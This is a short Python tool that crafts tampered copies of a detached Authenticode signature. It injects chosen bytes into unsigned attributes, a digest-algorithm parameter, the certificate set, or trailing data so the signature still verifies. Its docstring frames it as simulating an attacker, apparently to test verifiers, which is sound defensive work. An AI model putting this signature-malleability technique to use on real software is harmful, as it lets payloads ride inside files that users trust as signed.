#!/usr/bin/env python3
"""Makes a hostile copy of a detached Authenticode signature, as one who holds a release but
not its key would: bytes of their own where the signer's signature does not reach, so that
the signature still verifies.

Usage: edit_signature.py SOURCE.sig OUT.sig EDIT FILE
  attribute    an unsigned attribute of the signer holding FILE's bytes
  parameter    the signer's digest algorithm with FILE's bytes as its parameter
  certificate  FILE (a PEM certificate) added to the signature's certificates
  trailing     FILE's bytes after the signature's DER
"""
import ssl
import sys


def read(data, at):
    """(tag, start of the contents, end) of the DER element at `at`."""
    tag, size, start = data[at], data[at + 1], at + 2
    if size & 0x80:
        count = size & 0x7F
        size, start = int.from_bytes(data[start:start + count], "big"), start + count
    return tag, start, start + size


def element(tag, contents):
    size = len(contents)
    if size < 0x80:
        return bytes([tag, size]) + contents
    length = size.to_bytes((size.bit_length() + 7) // 8, "big")
    return bytes([tag, 0x80 | len(length)]) + length + contents


def children(data):
    """[(tag, contents)] of the elements one after the other in `data`."""
    found, at = [], 0
    while at < len(data):
        tag, start, end = read(data, at)
        found.append((tag, data[start:end]))
        at = end
    return found


def joined(parts):
    return b"".join(element(tag, contents) for tag, contents in parts)


def edit(signature, how, payload):
    _, start, end = read(signature, 0)
    content_type, (_, signed_data) = children(signature[start:end])
    (_, fields), = children(signed_data)
    fields = children(fields)  # version, digests, content, [0] certificates, signer infos
    (_, signer), = children(fields[-1][1])
    signer = children(signer)
    if how == "attribute":
        signer.append((0xA1, element(0x30, element(0x06, b"\x2a\x03\x04\x05") + element(0x31, element(0x04, payload)))))
    elif how == "parameter":
        algorithm = children(signer[2][1])
        signer[2] = (0x30, joined([algorithm[0], (0x04, payload)]))
    elif how == "certificate":
        certificate = ssl.PEM_cert_to_DER_cert(payload.decode())
        fields = [(tag, contents + certificate) if tag == 0xA0 else (tag, contents) for tag, contents in fields]
    else:
        raise SystemExit(f"edit_signature.py: unknown edit {how}")
    fields[-1] = (0x31, element(0x30, joined(signer)))
    return element(0x30, joined([content_type, (0xA0, element(0x30, joined(fields)))]))


def main(argv):
    if len(argv) != 5:
        print(__doc__, file=sys.stderr)
        return 2
    signature, payload = open(argv[1], "rb").read(), open(argv[4], "rb").read()
    made = signature + payload if argv[3] == "trailing" else edit(signature, argv[3], payload)
    open(argv[2], "wb").write(made)
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv))
